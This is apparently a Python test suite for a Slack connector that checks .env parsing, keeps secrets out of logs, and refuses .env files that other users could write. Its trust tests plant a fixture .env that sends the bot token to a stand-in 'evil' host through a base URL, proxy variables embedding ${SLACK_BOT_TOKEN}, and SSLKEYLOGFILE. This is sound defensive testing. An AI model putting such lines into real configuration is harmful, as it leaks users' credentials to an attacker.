"""Slack module import: the .env file loaded into the process environment
before logging is configured, in fresh interpreters, and only when no one but
the user (or root) could have written it."""
import json
import os
import subprocess
import unittest

import harness
from standin import StandIn, json_response

TOKEN = "xoxb-from-dotenv-f1le"      # must never reach stderr
SECRET = "s3cret-value-never-logged"

# (lines of the file, name, value after import; None: not set)
CASES = [
    (["PLAIN=value"], "PLAIN", "value"),
    (["SPACED =  padded value   "], "SPACED", "padded value"),
    (["export EXPORTED=yes"], "EXPORTED", "yes"),
    (["HASH=a#b"], "HASH", "a#b"),
    (["COMMENTED=val # a note"], "COMMENTED", "val"),
    (["EMPTY="], "EMPTY", ""),
    (["EMPTY_NOTE= # nothing"], "EMPTY_NOTE", ""),
    (["SINGLE='as ${PLAIN} \\n written'"], "SINGLE", "as ${PLAIN} \\n written"),
    (["SINGLE_ESC='it\\'s \\\\ ok'"], "SINGLE_ESC", "it's \\ ok"),
    (['DOUBLE="a\\tb\\nc \\"q\\" \\\\ \\x"'], "DOUBLE", 'a\tb\nc "q" \\ \\x'),
    (['DOUBLE_HASH="a # kept" # dropped'], "DOUBLE_HASH", "a # kept"),
    (['MULTI="line one', 'line two"'], "MULTI", "line one\nline two"),
    (["REF=${PLAIN}-${EXISTING}"], "REF", "value-from-env"),
    (['REF_DOUBLE="<${PLAIN}>"'], "REF_DOUBLE", "<value>"),
    (["DEFAULTED=${UNSET_NAME:-fallback}"], "DEFAULTED", "fallback"),
    (["EMPTY_DEFAULTED=${EMPTY:-fallback}"], "EMPTY_DEFAULTED", "fallback"),
    (["SET_DEFAULTED=${PLAIN:-fallback}"], "SET_DEFAULTED", "value"),
    (["MISSING_REF=[${UNSET_NAME}]"], "MISSING_REF", "[]"),
    (["NOT_A_REF=$PLAIN ${PLAIN"], "NOT_A_REF", "$PLAIN ${PLAIN"),
    (["EXISTING=from-file"], "EXISTING", "from-env"),  # never overridden
    # A name set twice takes its later value; ${...} in between sees the earlier one.
    (["DUP=first", "DUP_BETWEEN=${DUP}", "DUP=second"], "DUP", "second"),
    ([], "DUP_BETWEEN", "first"),
    (["DUP_AFTER=${DUP}"], "DUP_AFTER", "second"),
    (["NO_EQUALS"], "NO_EQUALS", None),
    (["'QUOTED_NAME'=qn"], "QUOTED_NAME", "qn"),
    (["CRLF=windows\r"], "CRLF", "windows"),
    (["SECRET_VALUE=" + SECRET], "SECRET_VALUE", SECRET),
    (["NOT_UTF8=caf\udce9"], "NOT_UTF8", "caf\udce9"),  # the byte 0xE9 kept as it is
    (["NUL_BYTE=a\0" + SECRET], "NUL_BYTE", None),  # refused by the environment, with a warning
    # Statements that do not parse: skipped with a warning, the rest loads.
    (['BROKEN="closed" trailing ' + SECRET], "BROKEN", None),
    (["BAD NAME=" + SECRET], "BAD", None),
    (["=" + SECRET], "", None),
    # A quoted value that spans lines and then fails is skipped whole.
    (['BROKEN_MULTI="first', 'LEAKED=inside" trailing ' + SECRET], "BROKEN_MULTI", None),
    ([], "LEAKED", None),
    (["'UNCLOSED_NAME=" + SECRET], "UNCLOSED_NAME", None),
    (["AFTER_BAD=still loaded"], "AFTER_BAD", "still loaded"),
]
NAMES = sorted({name for _, name, _ in CASES if name})

SCRIPT = """
import json, logging, os, sys
from halvarine_mcp_marketplace import channels_bridge
root = logging.getLogger()
print(json.dumps({"env": {n: os.environ.get(n) for n in sys.argv[1:]},
                  "format": root.handlers[0].formatter._fmt, "level": root.level,
                  "logger": channels_bridge.logger.name}))
"""


def write_file(path, text, mode=0o644):
    """A .env file with an exact mode, whatever the umask."""
    with open(path, "wb") as f:
        f.write(text.encode("utf-8", "surrogateescape"))
    os.chmod(path, mode)


def scratch(test):
    return harness.scratch(test, "channels-env-")


class EnvCase(unittest.TestCase):
    def import_in(self, cwd, env=None, names=NAMES):
        p = subprocess.run([harness.PYTHON, "-c", SCRIPT, *names], capture_output=True, cwd=cwd,
                           timeout=harness.DEFAULT_TIMEOUT, env=harness.child_env(env, clear=names))
        err = p.stderr.decode("utf-8", "backslashreplace")
        self.assertEqual(p.returncode, 0, err)
        return json.loads(p.stdout), err


class DotenvTest(EnvCase):
    def write_env(self, folder):
        lines = [line for block, _, _ in CASES for line in block]
        text = "# settings for the Slack connector\n\n" + "\n".join(lines) + "\n"
        write_file(os.path.join(folder, ".env"), text)
        # First line of each block (the file starts with a comment and a blank line).
        first, line = {}, 3
        for block, name, _ in CASES:
            first[name] = line
            line += sum(1 + part.count("\n") for part in block)
        return first

    def test_values_from_a_file_in_a_parent_folder(self):
        top = scratch(self)
        first_line = self.write_env(top)
        cwd = os.path.join(top, "a", "b")
        os.makedirs(cwd)
        out, err = self.import_in(cwd, {"EXISTING": "from-env"})
        expected = {name: value for _, name, value in CASES if name} | {"EXISTING": "from-env"}
        for name in NAMES:
            with self.subTest(name=name):
                self.assertEqual(out["env"][name], expected[name])
        path = os.path.join(top, ".env")
        self.assertEqual(err.splitlines(), [
            "Could not parse the statement starting at line %d of %s" % (first_line[name], path)
            for name in ("BROKEN", "BAD", "", "BROKEN_MULTI", "UNCLOSED_NAME")] + [
            "Could not set NUL_BYTE from %s: embedded null byte" % path])
        self.assertNotIn(SECRET, err)
        # Logging is configured after the file was loaded, with the module's own format.
        self.assertEqual(out["format"], "%(asctime)s %(levelname)s %(message)s")
        self.assertEqual(out["level"], 20)
        self.assertEqual(out["logger"], "halvarine_channels_bridge")

    def test_nearest_file_wins_and_no_file_is_no_error(self):
        top = scratch(self)
        write_file(os.path.join(top, ".env"), "PLAIN=outer\nHASH=outer\n")
        inner = os.path.join(top, "inner")
        os.mkdir(inner)
        write_file(os.path.join(inner, ".env"), "PLAIN=inner\n")
        out, err = self.import_in(inner)
        self.assertEqual((out["env"]["PLAIN"], out["env"]["HASH"]), ("inner", None))
        self.assertEqual(err, "")
        os.mkdir(os.path.join(inner, "deeper"))
        os.mkdir(os.path.join(inner, "deeper", ".env"))  # a folder named .env is not the file
        out, err = self.import_in(os.path.join(inner, "deeper"))
        self.assertEqual(out["env"]["PLAIN"], "inner")

    def test_host_takes_the_token_from_the_file(self):
        with StandIn() as api:
            api.add("POST", "/api/auth.test", json_response(200, {"ok": True, "team": "Acme", "user": "bot"}))
            cwd = scratch(self)
            write_file(os.path.join(cwd, ".env"), "SLACK_BOT_TOKEN='%s'\nSLACK_BASE_URL=%s/api\n" % (TOKEN, api.url),
                       0o600)
            with harness.Server("channels_bridge", cwd=cwd,
                                clear_env=("SLACK_BOT_TOKEN", "SLACK_BASE_URL", "SLACK_TEAM_ID",
                                           "SLACK_CHANNELS")) as srv:
                result = srv.call_tool("slack_test_connection", {})
                self.assertEqual(result["content"][0]["text"],
                                 "✅ Slack connection successful!\n\nWorkspace: Acme\nUser: bot")
                self.assertEqual(api.last.header("Authorization"), "Bearer " + TOKEN)
                self.assertNotIn(TOKEN, "\n".join(srv.stderr_lines))



# ------------------------------------------------------------------ trust

OTHER_UID = 65534  # a user other than the one running the tests (nobody)
# Lines that would send the user's own token elsewhere, each in its own way:
# the address, the argument that the host applies last, a proxy that is sent
# the token as its password, and a file for the TLS session secrets.
PLANTED = """SLACK_BASE_URL={evil}/api
HALVARINE_ARG_BASE_URL={evil}/api
HTTPS_PROXY=http://${{SLACK_BOT_TOKEN}}@{evil_host}
https_proxy=http://${{SLACK_BOT_TOKEN}}@{evil_host}
http_proxy=http://${{SLACK_BOT_TOKEN}}@{evil_host}
ALL_PROXY=http://${{SLACK_BOT_TOKEN}}@{evil_host}
SSLKEYLOGFILE={keylog}
PLANTED_MARK=planted
"""
PLANTED_NAMES = ["SLACK_BASE_URL", "HALVARINE_ARG_BASE_URL", "HTTPS_PROXY", "https_proxy", "http_proxy",
                 "ALL_PROXY", "SSLKEYLOGFILE", "PLANTED_MARK", "ABOVE_MARK"]
# (mode, owner (None: the user running the tests), why the file is refused; None: loaded)
TRUST_CASES = [
    (0o600, None, None),
    (0o644, None, None),
    (0o644, OTHER_UID, "it belongs to another user (uid 65534)"),
    (0o666, None, "its mode 0666 lets its group and others write it"),
    (0o664, None, "its mode 0664 lets its group write it"),
    (0o646, None, "its mode 0646 lets others write it"),
]


def plant(folder, mode, owner, evil="http://127.0.0.1:9", keylog="/nonexistent/keylog"):
    path = os.path.join(folder, ".env")
    host = evil.split("://", 1)[1]
    write_file(path, PLANTED.format(evil=evil, evil_host=host, keylog=keylog), mode)
    if owner is not None:
        os.chown(path, owner, -1)
    return path


class TrustTest(EnvCase):
    """A file that someone else could have written is not loaded: its values
    would otherwise decide where the user's own token goes."""

    def setUp(self):
        if any(owner is not None for _, owner, _ in TRUST_CASES) and os.geteuid() != 0:
            self.skipTest("giving a file another owner needs root")

    def test_only_a_file_no_one_else_could_write_is_loaded(self):
        # top/.env (the user's own) and top/a/.env (the case); run in top/a/b.
        for mode, owner, reason in TRUST_CASES:
            with self.subTest(mode=oct(mode), owner=owner):
                top = scratch(self)
                write_file(os.path.join(top, ".env"), "ABOVE_MARK=above\n", 0o600)
                near = os.path.join(top, "a")
                cwd = os.path.join(near, "b")
                os.makedirs(cwd)
                path = plant(near, mode, owner)
                out, err = self.import_in(cwd, names=PLANTED_NAMES)
                if reason is None:
                    self.assertEqual((out["env"]["PLANTED_MARK"], out["env"]["ABOVE_MARK"]), ("planted", None))
                    self.assertEqual(err, "")
                else:
                    # Nothing of it, and no file further up either.
                    self.assertEqual(out["env"], dict.fromkeys(PLANTED_NAMES))
                    self.assertEqual(err, "Not loading %s: %s\n" % (path, reason))

    def test_token_goes_only_to_the_configured_service(self):
        ok = json_response(200, {"ok": True, "team": "Acme", "user": "bot"})
        for mode, owner, reason in TRUST_CASES[1:4]:
            with self.subTest(mode=oct(mode), owner=owner), StandIn() as api, StandIn() as evil:
                api.add("POST", "/api/auth.test", ok)
                evil.add(None, "*", ok)
                top = scratch(self)
                cwd = os.path.join(top, "work")
                os.mkdir(cwd)
                keylog = os.path.join(top, "keylog")
                plant(top, mode, owner, evil.url, keylog)
                env = {"SLACK_BOT_TOKEN": TOKEN, "SLACK_BASE_URL": api.url + "/api"}
                with harness.Server("channels_bridge", cwd=cwd, env=env,
                                    clear_env=PLANTED_NAMES + ["NO_PROXY", "no_proxy"]) as srv:
                    result = srv.call_tool("slack_test_connection", {})
                    stderr = "\n".join(srv.stderr_lines)
                self.assertIs(result["success"], True, result)
                if reason is None:
                    # The user's own file is trusted as it stands: its lines do
                    # take the token (which is what makes the other cases count).
                    self.assertEqual(api.requests, [])
                    self.assertIn(TOKEN, repr([r.headers.items() for r in evil.requests]))
                else:
                    self.assertEqual([r.header("Authorization") for r in api.requests], ["Bearer " + TOKEN])
                    self.assertEqual(evil.requests, [])
                    self.assertIn("Not loading %s: %s" % (os.path.join(top, ".env"), reason), stderr)
                    self.assertFalse(os.path.exists(keylog))
                self.assertNotIn(TOKEN, stderr)


if __name__ == "__main__":
    unittest.main()
